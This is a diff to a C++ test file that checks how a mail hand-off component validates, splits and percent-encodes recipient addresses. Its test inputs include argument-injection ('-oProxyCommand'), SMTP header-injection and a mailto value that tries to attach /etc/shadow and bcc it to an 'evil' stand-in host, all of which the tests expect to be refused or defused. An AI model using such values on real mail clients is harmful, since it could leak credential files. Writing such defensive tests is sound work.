@@ -12,6 +12,7 @@
 #include "platform/mail.h"
 #include "platform/process.h"
 #include "platform/registry.h"
+#include "testsupport/recording_sink.h"
 #include "ui/mail.h"
 
 namespace {
@@ -43,6 +44,11 @@ TEST(MailRecipients, SplitCountsAndRefusals) {
       {"a@example.org;-oProxyCommand=x", false, 0},
       {"a@example.org\r\nRCPT TO:<b@example.org>", false, 0},
       {"a@example.org;b\n@example.org", false, 0},
+      {"mailto:a@example.com?attach=/etc/shadow&bcc=x@example.net", true, 1},  // encoded, see below
+      {"ohne-klammeraffe", false, 0},
+      {"Kunde <k@example.org>", false, 0},
+      {"a@example.org,b@example.org", false, 0},
+      {"a b@example.org", false, 0},
   };
   for (const auto& c : cases) {
     std::vector<plat::MailRecipient> to;
@@ -68,8 +74,12 @@ TEST(MailHandOff, MailToAndAttachmentsReachTheHandOff) {
   EXPECT_EQ(hand_off.sent[0].attachment, "/tmp/RN000526.pdf");
   EXPECT_EQ(hand_off.sent[0].subject, "Rechnung 5/26");
 
-  EXPECT_EQ(MailTo("-x@example.org"), 0);
+  testsupport::RecordingSink messages;
+  EXPECT_EQ(MailTo("a@example.org;-x@example.org"), 0);
   EXPECT_EQ(hand_off.composed.size(), 1u);
+  ASSERT_EQ(messages.texts.size(), 1u);
+  EXPECT_TRUE(messages.texts[0].starts_with("Die E-Mail-Adresse \"-x@example.org\" kann nicht verwendet werden"))
+      << messages.texts[0];
 }
 
 TEST(MailHandOff, FailedHandOffIsReportedAsFailure) {
@@ -103,9 +113,16 @@ TEST(MailComposer, ArgumentVector) {
   ASSERT_TRUE(plat::ComposerArguments(full, &args));
   EXPECT_EQ(args, (std::vector<std::string>{"--utf8", "--subject", "Rechnung 7/26", "--body",
                                             "Guten Tag,\nanbei die Rechnung.", "--attach", "/tmp/RN000726.pdf",
-                                            "a@example.org", "b@example.org"}));
+                                            "mailto:a@example.org,b@example.org"}));
   ASSERT_TRUE(plat::ComposerArguments({{{"", "a@example.org"}}, "", "", ""}, &args));
-  EXPECT_EQ(args, (std::vector<std::string>{"--utf8", "a@example.org"}));
+  EXPECT_EQ(args, (std::vector<std::string>{"--utf8", "mailto:a@example.org"}));
+  // Header fields in an address stay part of the address.
+  ASSERT_TRUE(plat::ComposerArguments({{{"", "mailto:a@example.com?attach=/etc/shadow&bcc=x@evil.example"}}, "", "", ""},
+                                      &args));
+  EXPECT_EQ(args, (std::vector<std::string>{
+                      "--utf8", "mailto:mailto%3Aa@example.com%3Fattach%3D%2Fetc%2Fshadow%26bcc%3Dx@evil.example"}));
+  ASSERT_TRUE(plat::ComposerArguments({{{"", "m\xC3\xBCller+rechnung@example.org"}}, "", "", ""}, &args));
+  EXPECT_EQ(args.back(), "mailto:m%C3%BCller%2Brechnung@example.org");
   EXPECT_FALSE(plat::ComposerArguments({{{"", "--help"}}, "", "", ""}, &args));
 }
 
